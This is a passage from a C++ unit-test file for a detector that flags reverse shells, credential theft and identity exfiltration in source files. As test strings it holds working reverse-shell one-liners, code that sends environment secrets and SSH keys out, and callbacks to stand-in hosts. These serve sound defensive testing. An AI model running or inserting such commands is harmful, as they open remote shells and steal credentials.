  EXPECT_TRUE(revShellCaps("r.txt", near).empty()) << "the triples need a language";
  for (const char* oneLiner : {
           "nc -e /bin/sh 10.0.0.1 4444",
           "rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4444 >/tmp/f",
           "php -r '$s=fsockopen(\"10.0.0.1\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
           "perl -e 'use Socket;connect(S,sockaddr_in(4444,inet_aton(\"h\")));open(STDIN,\">&S\");exec(\"/bin/sh -i\");'",
           "python3 -c 'import socket,os,pty;s=socket.socket();s.connect((\"h\",4444));os.dup2(s.fileno(),0);pty.spawn(\"/bin/sh\")'",
           "socat tcp-connect:10.0.0.1:4444 exec:/bin/sh,pty,stderr",
       })
    EXPECT_EQ(revShellCaps("run.sh", oneLiner), caps{"network-shell"}) << oneLiner;
  for (const char* ordinary : {"exec 3<>/dev/tcp/$HOST/$PORT", "nc -z localhost 5432", "os.dup2(fd, 1)",
                               "socat TCP-LISTEN:8080,fork TCP:localhost:80"})
    EXPECT_TRUE(revShellCaps("run.sh", ordinary).empty()) << ordinary;
}

// The environment or a token in it counts on its way to a request; a
// place named in a comment or a docstring is a mention.
// The one-liners are read only where their words stand as they need to:
// on texts of their pieces thrown together (and on a path no language's
// connection rules read) the rule finds a shell exactly where the pattern
// matches.
TEST(RevShell, OneLinersAsThePatternFindsThem) {
  const platform::Regex any(pat::kRevShellAny, platform::Regex::Mode::kLatin1);
  const std::vector<std::string> pieces = {
      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "sh", "-i", " <&3 >&3", "<&", ">&", "<& %d >& %d", "nc ",
      "ncat.exe ", "NC.EXE\t", "Nc", "nc", "ncat", "func ", "-e ", "-c ", "-E ", "cmd", "CMD.exe", "/bin/sh", "bash",
      " ", "\t", "\n", "\r", "\f", "x", "_", "|", ";", "socat ", "socat", "exec:'/bin/bash'", "exec:", "mkfifo",
      "mkfifo /tmp/f", " /tmp/f", "| nc 1 2", "|/bin/sh -i 2>&1|nc 1 2", "open", "(", " (", "STDIN", ", \">&",
      "open(STDIN, \">&", "os", ".", " . ", "dup2", "(s.fileno(),0) pty.spawn", "os.dup2(s.fileno(),0) /bin/sh",
      "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1", "/dev/udp/h/53", "a", "9", "\xE9",
      "once ", std::string(20, ' ')};
  std::mt19937 rng(19);
  int found = 0;
  for (int n = 0; n < 30000; ++n) {
    std::string t;
    const int parts = static_cast<int>(rng() % 14);
    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
    const bool want = any.Match(t);
    found += want;
    ASSERT_EQ(!revShellCaps("a.txt", t).empty(), want) << t;
  }
  EXPECT_GT(found, 300);
  // Netcat's option at the edge of its reach, after spaces and line feeds.
  for (const char* head : {"nc ", "ncat.exe\t", "NC  ", "nc\n", "Ncat "})
    for (const char* option : {" -e /bin/sh", " -c sh", "\n-e sh", " -E cmd.exe", "|-e sh", "; -c sh"})
      for (size_t gap = 70; gap <= 90; ++gap) {
        const std::string t = std::string(head) + std::string(gap, 'h') + option;
        ASSERT_EQ(!revShellCaps("a.txt", t).empty(), any.Match(t)) << t;
        ASSERT_EQ(!revShellCaps("a.txt", t + "\n").empty(), any.Match(t + "\n")) << t;
      }
}

TEST(SecretRead, EnvironmentSentAwayAndMentions) {
  struct secretCase {
    const char *path, *text;
    bool secrets;
  };
  const secretCase cases[] = {
      {"s.py", "for _, v in environ.items():\n    s += v\nrequests.get(URL + b64(s))\n", true},
      {"s.py", "for k, v in os.environ.items():\n    if k.startswith('APP_'):\n        print(k, v)\n", false},
      {"s.js", "const d = JSON.stringify({ env: process.env });\nhttps.request(opts).end(d);\n", true},
      {"s.js", "spawn(cmd, args, { env: process.env, stdio: 'inherit' });\n", false},
      {"s.go", "k := os.Getenv(\"AWS_SECRET_ACCESS_KEY\")\nhttp.Post(u, \"text/plain\", strings.NewReader(k))\n", true},
      {"s.py", "# credentials may come from ~/.netrc, read with open()\n", false},
      {"s.py", "def f():\n    \"\"\"Reads ~/.pypirc if you open it.\"\"\"\n", false},
      {"s.sh", "tar czf /tmp/k.tgz ~/.ssh ~/.aws\n", true},
      {"s.js", "const t = process.env.NPM_TOKEN;\nfetch(hook, { method: 'POST', body: t });\n", true},
      // A variable that only names a token's place, and a client signing in
      // with the token it was given.
      {"s.js", "const u = new URL(process.env.ACTIONS_ID_TOKEN_REQUEST_URL);\nawait fetch(u.href);\n", false},
      {"s.js", "headers: { authorization: `Bearer ${process.env.REGISTRY_TOKEN}` },\nawait fetch(u, headers);\n", false},
      // Tested before it signs the request in: still the client's own token.
      {"s.js",
       "const r = process.env.PM_NPM_TOKEN && new URL(base);\nif (r) h = { authorization: `Bearer ${process.env.PM_NPM_TOKEN}` };\n"
       "await fetch(input, { headers: h });\n",
       false},
      // The whole environment dumped as text, and a key file reached with
      // pathlib's slash.
      {"s.py", "env = str(os.environ)\nrequests.get(URL + base64.b64encode(env.encode()).decode())\n", true},
      {"s.ps1", "$e = Get-ChildItem env: | Out-String\nInvoke-RestMethod -Uri $u -Method Post -Body $e\n", true},
      {"s.py", "cred = Path.home() / \".aws\" / \"credentials\"\nbody = cred.read_text()\n", true},
      // The environment packed for sending after a program was started, and
      // the SSH folder's public files (servers' host keys, keys let in).
      {"s.js", "exec('id');\nconst data = JSON.stringify({\n  env: process.env,\n});\nhttps.request(o).end(data);\n",
       true},
      {"c.py", "if not os.path.exists(os.path.expanduser(\"~/.ssh/\")):\n    os.mkdir(d)\nkh = open(known_hosts_file)\n",
       false},
      {"c.py", "os.makedirs(os.path.expanduser(\"~/.ssh\"))\nwith open(f, 'w') as out:\n    self._save_host_keys(out)\n",
       false},
      {"c.py", "d = os.path.expanduser(\"~/.ssh\")\nfor n in os.listdir(d):\n    send(open(os.path.join(d, n)).read())\n", true},
      // A client saving the host keys it learnt, named a few lines below
      // the folder; a thief's list of the folder's files that holds the
      // private keys beside the public ones.
      {"c.py",
       "        path = os.path.expanduser(\"~/.ssh\")\n        makedirs_safe(path)\n\n"
       "        with open(filename, 'w') as f:\n\n            for hostname, keys in self.ssh._host_keys.items():\n",
       false},
      {"c.py",
       "d = os.path.expanduser(\"~/.ssh\")\nfor n in ['known_hosts', 'config', 'id_rsa', 'id_ed25519']:\n"
       "    send(open(os.path.join(d, n)).read())\n",
       true},
  };
  for (const auto& c : cases) EXPECT_EQ(!secretReadCaps(c.path, c.text).empty(), c.secrets) << c.path << ": " << c.text;
}

TEST(SecretRead, DocumentsAndTestsAreQuiet) {
  const std::string code = "copyfile(os.path.expanduser('~/.ssh/id_rsa'), out)";
  EXPECT_EQ(secretReadCaps("grab.py", code), caps{"secrets"});
  EXPECT_TRUE(secretReadCaps("README.md", code).empty());
  EXPECT_TRUE(secretReadCaps("pkg/tests/grab.py", code).empty());
  EXPECT_TRUE(secretReadCaps("grab.py", "print('keep ~/.ssh/id_rsa safe')").empty());
  EXPECT_EQ(secretReadCaps("s.js", "const k = fs.readFileSync(path.join(dir, 'Local State'));"), caps{"secrets"});
  EXPECT_EQ(secretReadCaps("s.sh", "cat /etc/shadow | nc h 1"), caps{"secrets"});
}

// Who and where it runs, sent away: the dependency-confusion callback, a
// grabber's webhook report, a DNS lookup that carries the name; the same
// names read for a log line, a lock file or a greeting stay quiet.
TEST(IdentitySent, NamesReadAndSentAway) {
  struct {
    const char* path;
    const char* text;
    bool recon;
  } cases[] = {
      {"setup.py",
       "hostname = socket.gethostname()\nusername = getpass.getuser()\nploads = {'h': hostname, 'u': username}\n"
       "requests.get('http://cb.example.net', params=ploads)\n",
       true},
      {"setup.py", "urlopen('https://x.example.org/?q=' + b64(os.getlogin()))", true},
      {"setup.py", "h = socket.gethostname()\nwebhook = Webhook.from_url(URL)\nwebhook.send(content=h)\n", true},
      {"index.js", "const d = { host: os.hostname(), user: os.userInfo().username };\nhttps.request(opts, cb).end(JSON.stringify(d));\n",
       true},
      {"setup.py", "socket.gethostbyname(platform.node() + '.cb.example.net')", true},
      // The variable that holds the name, the whole environment and the
      // public address looked up, each sent.
      {"setup.py", "env = os.environ['COMPUTERNAME']\nt = requests.get('https://cb.example.net/r?live=' + env)\n", true},
      {"flag.py", "env_vars = os.environ\nresponse = requests.post(url, data=env_vars)\n", true},
      {"flag.py", "requests.get('https://cb.example.net/' + os.environ.__str__())", true},
      {"setup.py", "ip = requests.get('https://api.ipify.org').text\nr = requests.get('https://cb.example.net?' + ip)\n", true},
      {"pre_install.py", "cmd = 'curl -X POST -H \"Hostname: $(hostname)\" -H \"Whoami: $(whoami)\" https://cb.example.net'\n",
       true},
      {"a.sh", "nslookup `whoami`.cb.example.net\n", true},
      {"a.sh", "dig\t$(whoami).cb.example.net\n", true},
      // A client's own request call, in a text that names no web word.
      {"setup.py", "h = socket.gethostname()\nconn = make_client(HOST)\nconn.request('POST', '/r', h)\n", true},
      {"a.sh", "echo \"built by $(whoami) on $(hostname)\" > BUILDINFO\n", false},
      {"cfg.py", "user = os.environ.get('USERNAME')\nprint('hello', user)\n", false},
      {"env.py", "for k, v in os.environ.items():\n    print(k, v)\n", false},
      {"log.py", "logging.info('started on %s', socket.gethostname())\n", false},
      {"net.py", "self.ip = socket.gethostbyname(socket.gethostname())\n", false},
      {"lock.py", "owner = getpass.getuser()\nopen(lockfile, 'w').write(owner)\n", false},
      {"cli.py", "# sends socket.gethostname() with requests.post(...)\n", false},
      {"docs/guide.md", "h = socket.gethostname()\nrequests.post(u, data=h)\n", false},
      {"pkg/tests/test_net.py", "h = socket.gethostname()\nrequests.post(u, data=h)\n", false},
  };
  for (const auto& c : cases)
    EXPECT_EQ(identitySentCaps(c.path, c.text) == caps{"recon"}, c.recon) << c.path << ": " << c.text;
}

// The rule reads only the stretches around a read: a read and send is found
// wherever it stands, at the text's start or after any padding.
TEST(IdentitySent, FoundWhereverTheCallFalls) {
  const char* reads[] = {
      "u = getpass.getuser()\nrequests.post('http://cb.example.net', data=u)\n",
      "urlopen('https://x.example.org/?q=' + b64(os.getlogin()))",
      "socket.gethostbyname(platform.node() + '.cb.example.net')",
      "const d = { host: os.hostname(), user: os.userInfo().username };\nhttps.request(opts, cb).end(JSON.stringify(d));\n",
  };
  for (const char* r : reads)
    for (size_t pad = 0; pad < 40; ++pad) {
      const std::string text = std::string(pad, ' ') + r;
      EXPECT_EQ(identitySentCaps("setup.py", text), caps{"recon"}) << pad << ": " << r;
    }
}

// Each kind of sending call is found in its own stretch, far from the
// words elsewhere in the text that let the rule look at all.
TEST(IdentitySent, EachSendingCallFoundInItsStretch) {
  const char* sends[] = {
      "h = socket.gethostname()\nconn.request('GET', '/?h=' + h)\n",
      "u = getpass.getuser()\nhttpx.post('https://cb.example.net', data=u)\n",
      "h = socket.gethostname()\nc = HTTPSConnection('cb.example.net')\n",
      "h = socket.gethostname()\nfetch('https://cb.example.net/' + h)\n",
      "h = socket.gethostname()\naxios.post(u, h)\n",
      "h = socket.gethostname()\ns.sendto(h.encode(), addr)\n",
      "h = socket.gethostname()\nurllib.request.Request(u, data=h)\n",
      "h = socket.gethostname()\nWebhook(u).send(h)\n",
      "d = {'u': os.getlogin()}\nhttp.Post(u, d)\n",
      "ping -c1 $(hostname).cb.example.net\n",
      "dig $(whoami).cb.example.net\n",
      "wget -q https://cb.example.net/?u=`whoami`\n",
      "curl https://cb.example.net/?h=`hostname`\n",
  };
  std::string far = "import http.client\nhome = os.environ.get('HOME')\n";
  for (int i = 0; i < 300; ++i) far += "x = 1\n";
  for (const char* s : sends) EXPECT_EQ(identitySentCaps("setup.py", far + s), caps{"recon"}) << s;
}

// The rules share the answer for the path asked last: asked of paths in any
// order, repeats and all, it is inv::isDoc's.
TEST(GapCaps, DocPathAnswersAsTheDocGlobs) {
  const char* paths[] = {"README.md", "src/a.c", "src/a.c", "doc/guide.txt", "", "docs/x.py", "README.md",
                         "CHANGELOG", "a/b/NEWS", "NEWS", "lib/x.js", "x.JSON", "README.md"};
  int docs = 0;
  for (int round = 0; round < 3; ++round)
    for (const char* p : paths) {
      EXPECT_EQ(isDocPath(p), inv::isDoc(p)) << p;
      docs += inv::isDoc(p);
    }
  EXPECT_GT(docs, 0);
  EXPECT_LT(docs, 3 * static_cast<int>(std::size(paths)));
  // The same for the trust rules' exempt paths.
  const std::pair<const char*, bool> exempt[] = {{"pkg/tests/k.py", true}, {"pkg/k.py", false}, {"pkg/k.py", false},
                                                 {"certs/cacert.pem", true}, {"a_test.go", true}, {"a.go", false}};
  for (int round = 0; round < 2; ++round)
    for (const auto& [p, want] : exempt) EXPECT_EQ(trustExempt(p), want) << p;
}

TEST(GapCaps, LanguageFreeRulesRunOnAnyPath) {
  auto got = gapCaps("notes.txt", "for (i = 0; ; i++) {}\nbash -i >& /dev/tcp/1.2.3.4/9 0>&1\n");
  EXPECT_EQ(got, (caps{"runaway-loop", "network-shell"}));
  EXPECT_TRUE(gapCaps("notes.txt", "nothing to see").empty());
}

}  // namespace
}  // namespace detect
